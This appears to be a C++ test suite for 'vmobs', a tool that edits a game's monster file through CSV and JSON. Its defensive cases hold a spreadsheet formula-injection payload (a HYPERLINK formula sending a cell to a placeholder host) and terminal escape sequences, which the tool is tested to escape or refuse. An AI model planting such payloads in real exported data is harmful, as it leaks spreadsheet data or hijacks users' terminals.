    forced.replace(0, 1031, stock.substr(0, 1031));
    PutInt(forced, At(1, GoldAt), 5);
    cases.push_back({"import --force into 1031 bytes", {"import", "--force", "s.csv"}, "",
                     {{"vmobs.dat", stock.substr(0, 1031)}, {"s.csv", rows}},
                     {0, "", "1 field of 1 monster changed", {{"vmobs.dat", forced}, {"s.csv", rows}}}});

    // What spreadsheets and pandas do to texts is said, and --strict refuses it.
    const std::string missingNames = StockWith([](std::string& b) {
        PutText(b, At(1, NameAt), "NA");
        PutText(b, At(2, NameAt), "null");
        PutText(b, At(3, NameAt), "#N/A");
        PutText(b, At(4, NameAt), "nan");
    });
    std::string emptied = missingNames;  // the old names stay in the slack, as the editor leaves them
    for (int n = 1; n <= 4; ++n)
        emptied[At(n, NameAt)] = 0;
    const std::string pandas = Fixture("pandas-defaults.csv");
    const std::string pandasWarnings =
        "vmobs: warning: pandas.csv: line 2: record 1, name: \"NA\" becomes empty (pandas reads it as a missing value "
        "and writes it back empty, unless read with keep_default_na=False)\n"
        "vmobs: warning: pandas.csv: line 3: record 2, name: \"null\" becomes empty (pandas";
    cases.push_back({"pandas defaults: emptied names warned of", {"import", "pandas.csv"}, "",
                     {{"vmobs.dat", missingNames}, {"pandas.csv", pandas}},
                     {0, pandasWarnings, "vmobs.dat: 4 fields of 4 monsters changed",
                      {{"vmobs.dat", emptied}, {"pandas.csv", pandas}}}});
    cases.push_back({"pandas defaults, dry run: the same warnings", {"import", "--dry-run", "pandas.csv"}, "",
                     {{"vmobs.dat", missingNames}, {"pandas.csv", pandas}},
                     {0, pandasWarnings, "record 4, name: \"nan\" -> \"\"\nvmobs.dat: dry run: 4 fields of 4 monsters would change",
                      {{"vmobs.dat", missingNames}, {"pandas.csv", pandas}}}});
    cases.push_back({"pandas defaults, --strict: refused", {"import", "--strict", "pandas.csv"}, "",
                     {{"vmobs.dat", missingNames}, {"pandas.csv", pandas}},
                     {1,
                      "vmobs: pandas.csv: line 5: record 4, name: \"nan\" becomes empty (pandas reads it as a missing "
                      "value and writes it back empty, unless read with keep_default_na=False)\n"
                      "vmobs: nothing written: vmobs.dat is as it was\n",
                      "", {{"vmobs.dat", missingNames}, {"pandas.csv", pandas}}, 2}});
    const std::string numberLike = StockWith([](std::string& b) {
        PutText(b, At(1, NameAt), "007");
        PutText(b, At(2, NameAt), "1e5");
        PutText(b, At(3, NameAt), "1/2");
        PutText(b, At(4, NameAt), "12%");
        PutText(b, At(5, NameAt), "1234567890123456789");
    });
    const std::string calcRows = "number,name\n1,7\n2,100000\n3,01/02/27\n4,0.12\n5,1.23456789012346E+018\n6,Road Bandit\n";
    std::string calcApplied = numberLike;  // the old texts stay in the slack
    PutText(calcApplied, At(1, NameAt), "7");
    PutText(calcApplied, At(2, NameAt), "100000");
    PutText(calcApplied, At(3, NameAt), "01/02/27");
    PutText(calcApplied, At(4, NameAt), "0.12");
    PutText(calcApplied, At(5, NameAt), "1.23456789012346E+018");
    cases.push_back(
        {"spreadsheet changes warned of", {"import", "calc.csv"}, "", {{"vmobs.dat", numberLike}, {"calc.csv", calcRows}},
         {0,
          "vmobs: warning: calc.csv: line 2: record 1, name: \"007\" -> \"7\": a leading zero lost, as a spreadsheet "
          "does (keep the text columns as text)\n"
          "vmobs: warning: calc.csv: line 3: record 2, name: \"1e5\" -> \"100000\": a number re-formatted, as a "
          "spreadsheet does (keep the text columns as text)\n"
          "vmobs: warning: calc.csv: line 4: record 3, name: \"1/2\" -> \"01/02/27\": a date made of it, as a "
          "spreadsheet does (keep the text columns as text)\n"
          "vmobs: warning: calc.csv: line 5: record 4, name: \"12%\" -> \"0.12\": a percentage made a number, as a "
          "spreadsheet does (keep the text columns as text)\n"
          "vmobs: warning: calc.csv: line 6: record 5, name: \"1234567890123456789\" -> \"1.23456789012346E+018\": a "
          "number re-formatted,",
          "5 fields of 5 monsters changed", {{"vmobs.dat", calcApplied}, {"calc.csv", calcRows}}}});
    cases.push_back({"spreadsheet changes, --strict", {"import", "--strict", "calc.csv"}, "",
                     {{"vmobs.dat", numberLike}, {"calc.csv", calcRows}},
                     {1, "vmobs: calc.csv: line 2: record 1, name: \"007\" -> \"7\": a leading zero lost", "",
                      {{"vmobs.dat", numberLike}, {"calc.csv", calcRows}}}});
    const std::string emptyName = StockWith([](std::string& b) { PutText(b, At(9, NameAt), ""); });
    cases.push_back({"check --strict: an empty name", {"check", "--strict"}, "", {{"vmobs.dat", emptyName}},
                     {1, "", "vmobs.dat: record 9, name: warning: the name is empty\nvmobs.dat: 0 errors, 1 warning\n",
                      {{"vmobs.dat", emptyName}}}});

    // Texts that a spreadsheet would run as formulas: written with a '
    // before them (read back exactly: the next case).
    const std::string formulas = StockWith([](std::string& b) {
        PutText(b, At(1, NameAt), "=HYPERLINK(\"http://x/?x=\"&A1,\"Click\")");
        PutText(b, At(2, NameAt), "+1");
        PutText(b, At(3, NameAt), "-2");
        PutText(b, At(4, NameAt), "@SUM(A1)");
        PutText(b, At(5, NameAt), "'quoted");
        PutText(b, At(6, WeaponAt), "a=b");
    });
    cases.push_back(
        {"formulas exported with a '", {"export"}, "", {{"vmobs.dat", formulas}},
         {0, "",
          "1,1,\"'=HYPERLINK(\"\"http://x/?x=\"\"&A1,\"\"Click\"\")\",9,2,Yellow Teeth,6,56,The sewer rat squeals once "
          "and lies still.\r\n"
          "2,1,'+1,4,2,Sticky Fangs,4,14,The cellar spider curls up its legs and dies.\r\n"
          "3,1,'-2,3,1,Slimy Tongue,3,7,The mud toad bursts with a wet croak.\r\n"
          "4,1,'@SUM(A1),4,2,Bent Knife,3,42,The pickpocket drops your own purse as he falls.\r\n"
          "5,1,''quoted,4,3,Flea-bitten Jaws,5,44,The mangy cur yelps and crawls off to die.\r\n"
          "6,1,Road Bandit,12,8,a=b,12,228,",
          {{"vmobs.dat", formulas}}}});
    cases.push_back({"formulas named by check", {"check"}, "", {{"vmobs.dat", formulas}},
                     {0, "",
                      "vmobs.dat: record 1, name: warning: the text begins with \"=\", which a spreadsheet takes for the "
                      "start of a formula (export writes it with a ' before it)\n"
                      "vmobs.dat: record 2, name: warning: the text begins with \"+\"",
                      {{"vmobs.dat", formulas}}}});
    const std::string quotedName = StockWith([](std::string& b) { PutText(b, At(1, NameAt), "Rat"); });
    cases.push_back({"a leading ' is the text marker on import, said when export would not have written it",
                     {"import", "-"}, "number,name\n1,'Rat\n", justStock,
                     {0,
                      "vmobs: warning: standard input: line 2: record 1, name: the ' before \"Rat\" is read as the "
                      "spreadsheet escape of export and left out (a text that begins with ' is written with two; "
                      "--raw reads cells as they are)\n",
                      "1 field of 1 monster changed", {{"vmobs.dat", quotedName}}}});

    // Control characters: refused on import, warned of and escaped on the way out.
    const std::string escaped = StockWith([](std::string& b) { PutText(b, At(2, NameAt), "a\x1b]0;T\x07\x81\x8d\x7f"); });
    cases.push_back({"import of an escape: refused", {"import", "-"}, "number,name\n2,\"a\x1b[2Jb\"\n", justStock,
                     {1,
                      "vmobs: standard input: line 2: record 2, name: the control character 0x1B (ESC) at character 2; "
                      "the game's texts are one line of printable characters (--force takes it all the same)\n",
                      "", justStock}});
    cases.push_back({"import of a bell from JSON: refused", {"import", "-"}, "[{\"number\": 2, \"weapon\": \"\\u0007\"}]",
                     justStock,
                     {1, "vmobs: standard input: line 1: record 2, weapon: the control character 0x07 (BEL) at character 1",
                      "", justStock}});
    cases.push_back({"import of control characters, --force", {"import", "--force", "--format", "json", "-"},
                     "[{\"number\": 2, \"name\": \"a\\u001b]0;T\\u0007\\u0081\\u008d\\u007f\"}]", justStock,
                     {0, "", "1 field of 1 monster changed", {{"vmobs.dat", escaped}}}});
    const std::string controlWarning =
        "vmobs: warning: vmobs.dat: control characters (which the game would send to its callers' terminals) in the "
        "texts of record 2; vmobs check lists them\n";
    cases.push_back({"export of control characters: refused", {"export"}, "", {{"vmobs.dat", escaped}},
                     {1, controlWarning + "vmobs: nothing exported", "", {{"vmobs.dat", escaped}}}});
    cases.push_back({"export --force to JSON: C0, DEL and C1 escaped", {"export", "--force", "--format", "json"}, "",
                     {{"vmobs.dat", escaped}},
                     {0, controlWarning, "\"name\": \"a\\u001b]0;T\\u0007\\u0081\\u008d\\u007f\"", {{"vmobs.dat", escaped}}}});
    cases.push_back({"check names the control character", {"check"}, "", {{"vmobs.dat", escaped}},
                     {1, "",
                      "vmobs.dat: record 2, name: error: the control character 0x1B at character 2, which the game "
                      "would send to its callers' terminals\n",
                      {{"vmobs.dat", escaped}}}});

    // Encodings: said by the byte order mark, never guessed wrong.
    const std::string gold7 = StockWith([](std::string& b) { PutInt(b, At(1, GoldAt), 7); });
    const std::string utf16le("\xFF\xFEn\0u\0m\0b\0e\0r\0\t\0g\0o\0l\0d\0\r\0\n\0" "1\0\t\0" "7\0\r\0\n\0", 2 + 2 * 17);
    cases.push_back({"UTF-16 with BOM (Excel's Unicode text)", {"import", "-"}, utf16le, justStock,
                     {0, "", "1 field of 1 monster changed", {{"vmobs.dat", gold7}}}});
    const std::string utf16be("\xFE\xFF\0n\0u\0m\0b\0e\0r\0,\0g\0o\0l\0d\0\n\0" "1\0,\0" "7", 2 + 2 * 15);
    cases.push_back({"UTF-16 big-endian", {"import", "-"}, utf16be, justStock,
                     {0, "", "1 field of 1 monster changed", {{"vmobs.dat", gold7}}}});
    cases.push_back({"UTF-16 with --encoding windows-1252", {"import", "--encoding", "windows-1252", "-"}, utf16le, justStock,
                     {1,
                      "vmobs: standard input: line 1: the input begins with the byte order mark of UTF-16 "
                      "little-endian, so it is UTF-16, not Windows-1252 (leave out --encoding windows-1252)\n",
                      "", justStock}});
    cases.push_back({"UTF-16 cut short", {"import", "-"}, utf16le.substr(0, 7), justStock,
                     {1,
                      "vmobs: standard input: line 1: the input begins with the byte order mark of UTF-16 "
                      "little-endian, but is not valid UTF-16\n",
                      "", justStock}});
    const std::string mojibake = StockWith([](std::string& b) { PutText(b, At(1, NameAt), "Caf\xC3\xA9"); });
    cases.push_back({"UTF-8 read as Windows-1252: warned of", {"import", "--encoding", "windows-1252", "-"},
                     "number,name\n1,Caf\xC3\xA9\n", justStock,
                     {0,
                      "vmobs: warning: standard input: line 2: record 1, name: the text reads as \"Caf\u00C3\u00A9\" in "
                      "Windows-1252, but the file is valid UTF-8, where it would be \"Caf\u00E9\" (for a UTF-8 file, "
                      "leave out --encoding windows-1252)\n",
                      "1 field of 1 monster changed", {{"vmobs.dat", mojibake}}}});

    // Tab files as Miller and pandas write them: a quote is a character.
    const std::string quoteName = StockWith([](std::string& b) { PutText(b, At(1, NameAt), "the \"Big\" one"); });
    const std::string tsv = "number\tname\n1\tthe \"Big\" one\n";
    cases.push_back({"TSV with a quote, --separator tab", {"import", "--separator", "tab", "-"}, tsv, justStock,
                     {0, "", "1 field of 1 monster changed", {{"vmobs.dat", quoteName}}}});
    cases.push_back({"TSV with a quote, by its name", {"import", "m.tsv"}, "", {{"vmobs.dat", stock}, {"m.tsv", tsv}},
                     {0, "", "1 field of 1 monster changed", {{"vmobs.dat", quoteName}, {"m.tsv", tsv}}}});
    cases.push_back({"TSV with a quote, told by its header", {"import", "-"}, tsv, justStock,
                     {1,
                      "vmobs: standard input: line 2: malformed CSV: a quote inside a field that does not begin with "
                      "one (a tab-separated file without CSV quoting, as Miller and pandas write one, reads with "
                      "--separator tab or under a name ending in .tsv)\n",
                      "", justStock}});
    cases.push_back({"NDJSON: the jq -s hint", {"import", "-"}, oneObjectALine, justStock,
                     {1,
                      "vmobs: standard input: line 1: the JSON is not an array of objects (for one object a line, as "
                      "jq -c writes it, make one array of them first: jq -s . FILE)\n",
                      "", justStock}});

    for (const Case& c : cases) {
        CAPTURE(c.tag);
        Game game;
        Plant(game, c.before);
        CheckOutcome(game, game.Run(c.arguments, c.input), c.expected);
    }
}

// The same texts exported and imported back, with the spreadsheet escape
// and without it (--raw both ways).
TEST_CASE("texts that a spreadsheet would run as formulas come back exactly, escaped or raw")
{
    Game game;
    std::string formulas = StockFile();
    PutText(formulas, At(1, NameAt), "=HYPERLINK(\"http://x/?x=\"&A1,\"Click\")");
    PutText(formulas, At(2, NameAt), "+1");
    PutText(formulas, At(3, NameAt), "-2");
    PutText(formulas, At(4, NameAt), "@SUM(A1)");
    PutText(formulas, At(5, NameAt), "'quoted");
    PutText(formulas, At(6, WeaponAt), "a=b");
    REQUIRE(game.Write(formulas));
    for (const bool raw : {false, true}) {
        CAPTURE(raw);
        std::vector<std::string> exportLine{"export", "-o", "t.csv"}, importLine{"import", "t.csv"};
        if (raw) {
            exportLine.insert(exportLine.begin() + 1, "--raw");
            importLine.insert(importLine.begin() + 1, "--raw");
        }
        const ProgramEnd exported = game.Run(exportLine);
        CHECK(exported.Exited(0));
        CHECK(exported.err.empty());
        if (raw) {
            const std::vector<std::string> lines = Lines(game.Read("t.csv"));
            CHECK(std::count_if(lines.begin(), lines.end(), [](const std::string& line) {
                      return line.starts_with("2,1,+1,");
                  }) == 1);
        }
        const ProgramEnd imported = game.Run(importLine);
        CHECK(imported.Exited(0));
        CHECK(imported.err.empty());
        CHECK(Contains(imported.out, "vmobs.dat: nothing to change"));
        std::filesystem::remove(std::filesystem::u8path(game.Path("t.csv")));
        CHECK(game.Entries() == std::vector<std::string>{"vmobs.dat"});
        CHECK(game.Read() == formulas);
    }
}

#ifndef _WIN32
// What a shell makes of a command line: a full disk (a tmpfs of a private
// mount namespace) under standard output, a pipe whose reader has gone,
// pipes between programs, process substitutions, FIFOs, sockets and links.
TEST_CASE("command lines through the shell: full disks, closed pipes, pipes, FIFOs, sockets and links")
{
    // full runs a command with its standard output on a file system with no
    // room left, unwanted runs it into a pipe whose reader has already gone.
    const std::string prelude = R"(
full() {
    unshare --mount --propagation private sh -c '
        mount -t tmpfs -o size=8k tmpfs "$0" && head -c 65536 /dev/zero > "$0/fill" 2>/dev/null
        exec "$@" > "$0/out"' "$FULL" "$@"
}
unwanted() {
    { sleep 0.3; "$@"; echo $? > "$FULL/unwanted.status"; } | :
    return $(cat "$FULL/unwanted.status")
}
)";
    const std::string stock = StockFile();
    const Files justStock{{"vmobs.dat", stock}};
    const std::string rows = "number,gold\r\n1,5\r\n";
    const std::string gold5 = StockWith([](std::string& b) { PutInt(b, At(1, GoldAt), 5); });
    const std::string other = StockWith([](std::string& b) { PutInt(b, At(2, GoldAt), 99); });
    const std::string hp4242 = StockWith([](std::string& b) { PutInt(b, At(50, HitAt), 4242); });

    struct Case {
        std::string tag;
        std::string command;  // bash, in the game folder: $V is vmobs, $M monedit
        std::string input;
        Files before;
        Expected expected;
    };
    std::vector<Case> cases;
    // Standard output that fails is named, whatever the command.
    for (const std::string command : {"check", "show 1", "export", "diff vmobs.dat b.dat", "--help", "--version"})
        cases.push_back({"full disk: " + command, "full $V " + command, "", {{"vmobs.dat", stock}, {"b.dat", other}},
                         {2, "vmobs: standard output: I/O error 28 (No space left on device)", "",
                          {{"vmobs.dat", stock}, {"b.dat", other}}}});
    cases.push_back({"full disk: the import's summary", "full $V import rows.csv", "",
                     {{"vmobs.dat", stock}, {"rows.csv", rows}},
                     {2, "vmobs: standard output: I/O error 28", "", {{"vmobs.dat", gold5}, {"rows.csv", rows}}}});
    for (const std::string option : {"--help", "--version"})
        cases.push_back({"full disk: monedit " + option, "full $M " + option, "", {},
                         {2, "monedit: standard output: I/O error 28 (No space left on device)", "", {}}});
    cases.push_back({"closed pipe, SIGPIPE ignored", "trap '' PIPE; unwanted $V show 1", "", justStock,
                     {2, "vmobs: standard output: I/O error 32 (Broken pipe)", "", justStock}});
    cases.push_back({"closed pipe: ended by SIGPIPE, silently", "unwanted $V export", "", justStock,
                     {128 + SIGPIPE, "", "", justStock}});
    cases.push_back({"JSON export through a pipe and back",
                     "$V export --format json | sed 's/\"number\": 50, \"level\": 5, \"name\": \"\\([^\"]*\\)\", "
                     "\"hit_points\": [0-9]*/\"number\": 50, \"level\": 5, \"name\": \"\\1\", \"hit_points\": 4242/' | "
                     "$V import -",
                     "", justStock, {0, "", "1 field of 1 monster changed", {{"vmobs.dat", hp4242}}}});
    cases.push_back({"diff with a process substitution", "$V diff vmobs.dat <(cat b.dat)", "",
                     {{"vmobs.dat", stock}, {"b.dat", other}},
                     {1, "", "record 2, gold: 14 -> 99\n", {{"vmobs.dat", stock}, {"b.dat", other}}}});
    cases.push_back({"-f with a process substitution", "$V -f <(cat b.dat) show 2", "", {{"b.dat", other}},
                     {0, "", "  Gold:         99\n", {{"b.dat", other}}}});
    cases.push_back({"a FIFO as the import's target", "mkfifo fifo; $V -f fifo import -; s=$?; rm fifo; exit $s", rows, {},
                     {2, "vmobs: fifo: File access denied", "", {}}});
    cases.push_back(
        {"a socket as vmobs.dat",
         "python3 -c 'import socket; socket.socket(socket.AF_UNIX).bind(\"vmobs.dat\")'; $V check; s=$?; rm vmobs.dat; exit $s",
         "", {}, {2, "vmobs: vmobs.dat: File access denied", "", {}}});
    // A dangling link is no missing file: writing would make its target.
    for (const std::string create : {"", " --create"})
        cases.push_back({"import" + create + " through a dangling link",
                         "ln -s target.dat vmobs.dat; $V import" + create + " s.csv; status=$?; rm vmobs.dat; exit $status",
                         "", {{"s.csv", rows}}, {2, "vmobs: vmobs.dat: File access denied", "", {{"s.csv", rows}}}});
    cases.push_back({"a file name with an escape and a line break", "$V -f $'no\\e]0;TITLE\\a\\n.dat' check", "", {},
                     {2, "vmobs: no\\x1b]0;TITLE\\x07\\x0a.dat: File not found\n", "", {}}});

    for (const Case& c : cases) {
        CAPTURE(c.tag);
        Game game;
        Plant(game, c.before);
        ScratchFolder scratch;
        ProgramOptions options;
        options.environment = {{"V", VmobsProgram()},
                               {"M", MONEDIT_PROGRAM},
                               {"FULL", scratch.File()}};
        CheckOutcome(game, RunProgram({"bash", "-c", prelude + c.command}, game.Options(c.input, options)), c.expected);
    }
}
#endif

// The system's words stand after the error number, before what became of
// the file.
TEST_CASE("the system's words stand after the error number, before what became of the file")
{
#ifdef _WIN32
    const std::string ioError = "I/O error 31 (Input/output error)";
#else
    const std::string ioError = "I/O error 5 (Input/output error)";
#endif
    const EInOutError error(EIO, "; vmobs.dat could not be put back as it was and may be damaged");
    CHECK(Explained(error) == ioError + "; vmobs.dat could not be put back as it was and may be damaged");
    CHECK(Explained(EInOutError(ENOENT)) == "File not found");
}

TEST_CASE("--help names every command and the exit statuses, --version the version")
{
    Game game;
    const ProgramEnd help = game.Run({"--help"});
    CHECK(help.Exited(0));
    for (const char* part : {"export", "import", "check", "diff", "show", "--file", "Exit status:", "  2  a usage error"}) {
        CAPTURE(part);
        CHECK(Contains(help.out, part));
    }
    const ProgramEnd version = game.Run({"--version"});
    CHECK(version.Exited(0));
    CHECK(version.out == "vmobs " MONEDIT_VERSION "\n");
}

// Far more than any table (a device, a wrong file) is refused without being
// read to its end. The file is sparse where the system makes it so, and
// costs no disk.
TEST_CASE("far more than any table is refused without being read to its end")
{
#ifdef _WIN32
    const std::string tooLarge = "I/O error 223 (File too large)";
#else
    const std::string tooLarge = "I/O error 27 (File too large)";
#endif
    ScratchFolder elsewhere;
    const std::string huge = elsewhere.File("huge.csv");
    REQUIRE(WriteBytes(huge, {}));
    std::filesystem::resize_file(std::filesystem::u8path(huge), 17 * 1024 * 1024);
    Game game;
    const ProgramEnd result = game.Run({"import", huge});
    CHECK(result.Exited(2));
    CHECK_MESSAGE(Contains(result.err, "huge.csv: " + tooLarge), result.err);
    CHECK(game.Entries().empty());
}

#ifndef _WIN32
// Standard output that takes nothing (here a file under a size limit of
// nothing) is an error, not a success.
TEST_CASE("standard output that takes nothing is an error, not a success")
{
    Game game;
    ScratchFolder elsewhere;
    const ProgramEnd result = RunProgram(
        {"bash", "-c", "ulimit -f 0 && exec \"$0\" export > \"$1\"", VmobsProgram(), elsewhere.File("table.csv")},
        game.Options());
    CHECK(result.Exited(2));
    CHECK_MESSAGE(Contains(result.err, "standard output: I/O error 27"), result.err);
}
#endif

TEST_CASE("check names each problem of a file, and its status says whether there are errors")
{
    std::string damaged = StockFile();
    damaged[At(2, NameAt)] = char(75);
    PutInt(damaged, At(3, GoldAt), 2147483647);
    PutInt(damaged, At(4, StrengthAt), -1);
    PutText(damaged, At(5, WeaponAt), "a`xb`1c");
    PutText(damaged, At(6, DeathAt), "the end`");
    PutInt(damaged, At(7, HitAt), 999999);
    damaged.resize(damaged.size() - 100);
    std::string warned = StockFile();
    PutInt(warned, At(131, ExpAt), 1);
    const std::vector<std::string> warning{
        "vmobs.dat: record 131, experience: warning: 1 lies outside 39878..112833, the stock range of level 12",
        "vmobs.dat: 0 errors, 1 warning"};
    const struct {
        const char* tag;
        std::string file;
        std::vector<std::string> arguments;
        int exitCode;
        std::vector<std::string> lines;
    } rows[] = {
        {"stock set", StockFile(), {"check"}, 0, {"vmobs.dat: no problems found"}},
        {"stock set, strict", StockFile(), {"check", "--strict"}, 0, {"vmobs.dat: no problems found"}},
        {"damaged", damaged, {"check"}, 1,
         {"vmobs.dat: error: 31209 bytes where a monster file has 31309 (131 records of 239 bytes); record 131 is cut short",
          "vmobs.dat: record 2, name: error: the length byte 75 is above the capacity of 60",
          "vmobs.dat: record 3, gold: error: 2147483647 is above 2147483646, the most the editor keeps",
          "vmobs.dat: record 4, strength: warning: -1 is negative",
          "vmobs.dat: record 5, weapon: warning: unknown colour code \"`x\"",
          "vmobs.dat: record 6, death: warning: the text ends in a lone backtick",
          "vmobs.dat: record 7, hit_points: warning: 999999 lies outside 3..15, the stock range of level 1",
          "vmobs.dat: 3 errors, 4 warnings"}},
        {"warnings only", warned, {"check"}, 0, warning},
        {"warnings only, strict", warned, {"check", "--strict"}, 1, warning},
    };
    for (const auto& row : rows) {
        CAPTURE(row.tag);
        Game game;
        REQUIRE(game.Write(row.file));
        const ProgramEnd result = game.Run(row.arguments);
        CHECK(Lines(result.out) == row.lines);
        CHECK(result.Exited(row.exitCode));
        CHECK(game.Read() == row.file);
    }
}

TEST_CASE("diff names each field that differs, slack and size included")
{
    std::string changed = StockFile();
    PutText(changed, At(12, NameAt), "`@Grey Wolf");
    PutInt(changed, At(12, GoldAt), 999);
    std::string slack = StockFile();
    slack[At(1, WeaponAt) + 59] = 'z';
    slack[At(2, NameAt)] = char(61);
    slack.replace(At(2, NameAt) + 1, 60, std::string(60, 'n'));
    std::string control = StockFile();
    PutText(control, At(1, NameAt), "a\x1b[31m\"\\");
    const struct {
        const char* tag;
        std::string b;
        int exitCode;
        std::vector<std::string> lines;
    } rows[] = {
        {"equal", StockFile(), 0, {}},
        {"two fields", changed, 1, {"record 12, name: \"Grey Wolf\" -> \"`@Grey Wolf\"", "record 12, gold: 159 -> 999"}},
        {"slack and length", slack, 1,
         {"record 1, weapon: the same text, but other bytes after it",
          "record 2, name: \"Cellar Spider\" -> \"" + std::string(60, 'n') + "\""}},
        {"control characters quoted", control, 1, {"record 1, name: \"Sewer Rat\" -> \"a\\x1b[31m\\\"\\\\\""}},
        {"size", StockFile().substr(0, FileSize - 10), 1, {"size: 31309 -> 31299 bytes"}},
    };
    for (const auto& row : rows) {
        CAPTURE(row.tag);
        Game game;
        REQUIRE(game.Write(StockFile(), "a.dat"));
        REQUIRE(game.Write(row.b, "b.dat"));
        const ProgramEnd result = game.Run({"diff", "a.dat", "b.dat"});
        CHECK(Lines(result.out) == row.lines);
        CHECK(result.Exited(row.exitCode));
        CHECK(result.err.empty());
    }
}

// A length byte above the capacity that shows the same text is still a
// difference of bytes.
TEST_CASE("diff names a length byte that differs behind the same text")
{
    Game game;
    std::string a = StockFile(), b = StockFile();
    a[At(2, NameAt)] = char(70);
    b[At(2, NameAt)] = char(90);
    REQUIRE(game.Write(a, "a.dat"));
    REQUIRE(game.Write(b, "b.dat"));
    const ProgramEnd result = game.Run({"diff", "a.dat", "b.dat"});
    CHECK(result.Exited(1));
    CHECK(result.out == "record 2, name: the same text, but the length byte 70 -> 90\n");
}

// On a terminal (script gives the command a pseudo-terminal as its standard
// output, on Linux) show colours the texts unless told not to; into a pipe
// only when told to.
TEST_CASE("show colours on a terminal unless told not to, and into a pipe only when told to")
{
    const struct {
        const char* tag;
        bool terminal;
        std::vector<std::string> options;  // NAME=value sets a variable
        bool coloured;
    } rows[] = {
        {"pipe", false, {}, false},
        {"pipe, --colour=always", false, {"--colour=always"}, true},
#ifndef _WIN32
        {"terminal", true, {}, true},
        {"terminal, --no-colour", true, {"--no-colour"}, false},
        {"terminal, NO_COLOR", true, {"NO_COLOR=1"}, false},
        {"terminal, --colour=never", true, {"--colour=never"}, false},
        {"terminal, NO_COLOR, --colour=always", true, {"NO_COLOR=1", "--colour=always"}, true},
#endif
    };
    for (const auto& row : rows) {
        CAPTURE(row.tag);
        Game game;
        std::string file = StockFile();
        PutText(file, At(12, NameAt), "Grey `@Wolf\x1b");
        REQUIRE(game.Write(file));
        ProgramOptions options;
        options.unset = {"NO_COLOR"};
        options.environment = {{"TERM", "xterm"}};
        std::vector<std::string> arguments{"show", "12"};
        for (const std::string& option : row.options) {
            if (Contains(option, "=") && !option.starts_with("--"))
                options.environment.emplace_back(option.substr(0, option.find('=')), option.substr(option.find('=') + 1));
            else
                arguments.push_back(option);
        }
        ProgramEnd result;
        if (row.terminal) {
            std::string quoted = "'" + VmobsProgram() + "'";
            for (const std::string& argument : arguments)
                quoted += " '" + argument + "'";
            result = RunProgram({"script", "-q", "-e", "-c", quoted, "/dev/null"}, game.Options({}, options));
            for (std::size_t at; (at = result.out.find("\r\n")) != std::string::npos;)
                result.out.replace(at, 2, "\n");
        } else {
            result = game.Run(arguments, {}, options);
        }
        CHECK(result.Exited(0));
        // The escape in the name is warned of, on standard error (which
        // script mixes into the terminal's output).
        const std::string warning = "vmobs: warning: vmobs.dat: control characters (which the game would send to its "
                                    "callers' terminals) in the texts of record 12; vmobs check lists them\n";
        if (row.terminal) {
            CHECK_MESSAGE(result.out.starts_with(warning), result.out);
            if (result.out.starts_with(warning))
                result.out.erase(0, warning.size());
        } else {
            CHECK(result.err == warning);
        }
        std::vector<std::string> lines = Pieces(result.out);
        lines.resize(std::max<std::size_t>(lines.size(), 7));
        CHECK(lines[0] == "Monster 12 of 131, level 2");
        CHECK(lines[5] == "  Strength:     10");
        CHECK(lines[6] == "  Gold:         159");
        if (row.coloured) {
            CHECK(lines[1] == "  Name:         \x1b[32mGrey \x1b[91mWolf\\x1b\x1b[0m");
            CHECK(lines[4] == "  Weapon:       \x1b[32mHungry Fangs\x1b[0m");
        } else {
            CHECK(lines[1] == "  Name:         Grey Wolf\\x1b");
            CHECK(lines[4] == "  Weapon:       Hungry Fangs");
            CHECK(!Contains(result.out, "\x1b"));
        }
    }
}

TEST_CASE("names beyond ASCII reach the program and its files as they are")
{
    Game game;
    const std::string original = StockFile();
    REQUIRE(game.Write(original));
    const std::string table = "m\u00f6nster \u20ac.csv";
    REQUIRE(game.Run({"export", "--output", game.Path(table)}).Exited(0));
    CHECK(game.Entries() == std::vector<std::string>{table, "vmobs.dat"});
    std::string changed = game.Read(table);
    const auto at = changed.find("Sewer Rat");
    REQUIRE(at != std::string::npos);
    changed.replace(at, 9, "Sewer Cat");
    REQUIRE(game.Write(changed, table));
    REQUIRE(game.Run({"-f", game.Path(), "import", game.Path(table)}).Exited(0));
    std::string expected = original;
    PutText(expected, At(1, NameAt), "Sewer Cat");
    CHECK(game.Read() == expected);
}

// Both streams end their lines alike (LF, as on Linux), the warnings and
// usage errors as well as the report; the CSV keeps its own CRLF.
TEST_CASE("standard output and standard error end lines in LF alike")
{
    Game game;
    std::string shorter = StockFile();
    shorter.resize(shorter.size() - 100);
    REQUIRE(game.Write(shorter));
    const ProgramEnd shown = game.Run({"show", "1", "-f", game.Path()});
    CHECK(shown.Exited(0));
    const ProgramEnd refused = game.Run({"--no-such-option"});
    CHECK(refused.Exited(2));
    for (const std::string& text : {shown.out, shown.err + refused.err}) {
        CAPTURE(text);
        CHECK(std::count(text.begin(), text.end(), '\n') >= 2);
        CHECK(!Contains(text, "\r"));
    }
    CHECK(Contains(shown.err, "warning: "));
    CHECK(Contains(refused.err, "Try 'vmobs --help'"));
}
